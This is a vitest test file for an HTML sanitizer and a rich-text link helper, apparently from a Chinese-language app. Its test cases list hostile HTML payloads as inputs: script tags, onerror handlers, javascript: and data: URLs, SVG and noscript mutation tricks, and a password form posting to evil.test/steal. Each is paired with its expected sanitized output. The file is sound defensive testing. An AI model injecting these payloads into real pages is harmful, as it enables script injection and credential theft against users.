import { describe, expect, it } from 'vitest'
import { richTextLink, sanitizeRichText } from './rich-text'

describe('display-only rich text', () => {
  it.each<[string, string, string]>([
    ['plain text', '你好 1 < 2 & 3 > 2', '你好 1 &lt; 2 &amp; 3 &gt; 2'],
    [
      'headings, paragraphs, lists and emphasis',
      '<h3>通知</h3><p>请<strong>按时</strong><em>办理</em></p><ul><li>一</li><li>二</li></ul>',
      '<h3>通知</h3><p>请<strong>按时</strong><em>办理</em></p><ul><li>一</li><li>二</li></ul>',
    ],
    [
      'a table keeps its spans',
      '<table><tbody><tr><td colspan="2" rowspan="x" style="color:red">a</td></tr></tbody></table>',
      '<table><tbody><tr><td colspan="2">a</td></tr></tbody></table>',
    ],
    ['a picture of the web', '<img src="https://cdn.test/a.png" alt="图" width="300" height="50%">', '<img src="https://cdn.test/a.png" alt="图" width="300">'],
    ['a picture of the app', '<img src="/static/a.png">', '<img src="/static/a.png" alt="">'],
    // hostile fragments
    ['script', '<p>a<script>alert(1)</script>b</p>', '<p>ab</p>'],
    ['event attributes', '<p onclick="x()">a<img src="https://c.test/a.png" onerror="alert(1)"></p>', '<p>a<img src="https://c.test/a.png" alt=""></p>'],
    ['a style sheet', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['style, class and id attributes', '<p style="position:fixed;inset:0" class="van-overlay" id="app">a</p>', '<p>a</p>'],
    [
      'a form posting typed input off-site',
      '<form action="https://evil.test/steal" method="post"><label>密码<input name="pw" type="password"></label><button>提交</button></form>',
      '密码提交',
    ],
    ['a live link taking the window away', '<a href="https://evil.test/" target="_top">领取</a>', '<a data-href="https://evil.test/" role="link" tabindex="0">领取</a>'],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a data link', '<a href="data:text/html,<script>1</script>">x</a>', '<a>x</a>'],
    ['a protocol-relative link', '<a href="//evil.test/">x</a>', '<a>x</a>'],
    ['a link with a newline in its scheme', '<a href="java&#10;script:alert(1)">x</a>', '<a>x</a>'],
    ['pictures of other schemes', '<img src="javascript:alert(1)"><img src="data:image/svg+xml,<svg onload=alert(1)>"><img src="//evil.test/a.png"><img>', ''],
    ['a picture with srcset', '<img src="/a.png" srcset="https://evil.test/x 2x">', '<img src="/a.png" alt="">'],
    ['frames, objects and embeds', '<iframe src="https://evil.test/"></iframe><object data="x"></object><embed src="x">a', 'a'],
    ['svg with active parts', 'z<svg><a href="javascript:1"><text>x</text></a><script>1</script><foreignObject><img src="/a.png"></foreignObject></svg>', 'z'],
    ['math', 'z<math><mtext><img src="/a.png"></mtext><mi>y</mi></math>', 'z'],
    ['a base and meta refresh', '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/">a', 'a'],
    ['a template', '<template><img src=x onerror=alert(1)></template>a', 'a'],
    ['noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>a', 'a'],
    ['comments', 'a<!-- <img src=x onerror=alert(1)> -->b', 'ab'],
    ['unknown elements give way to their text', '<font color="red"><center>a</center></font><marquee>b</marquee>', 'ab'],
  ])('%s', (_name, html, expected) => {
    expect(sanitizeRichText(html)).toBe(expected)
  })

  it.each([null, undefined, ''])('%j draws nothing', (v) => {
    expect(sanitizeRichText(v)).toBe('')
  })

  it('very deep nesting is drawn as its text', () => {
    const html = '<div>'.repeat(200) + 'x' + '</div>'.repeat(200)
    const out = sanitizeRichText(html)
    expect(out).toContain('x')
    expect(out.split('<div>').length - 1).toBeLessThanOrEqual(40)
  })
})

describe('a tap in rich text', () => {
  function drawn(html: string): HTMLElement {
    const box = document.createElement('div')
    box.innerHTML = sanitizeRichText(html)
    return box
  }

  it('names the target of the link it landed in', () => {
    const box = drawn('<p><a href="https://p.test/x"><strong>去看看</strong></a> 其它</p>')
    expect(richTextLink(box.querySelector('strong'))).toBe('https://p.test/x')
    expect(richTextLink(box.querySelector('p'))).toBeNull()
  })

  it('an app route is a target too; a link without a usable target is none', () => {
    expect(richTextLink(drawn('<a href="/pages/index/live">x</a>').querySelector('a'))).toBe('/pages/index/live')
    expect(richTextLink(drawn('<a href="javascript:1">x</a>').querySelector('a'))).toBeNull()
    expect(richTextLink(null)).toBeNull()
  })
})
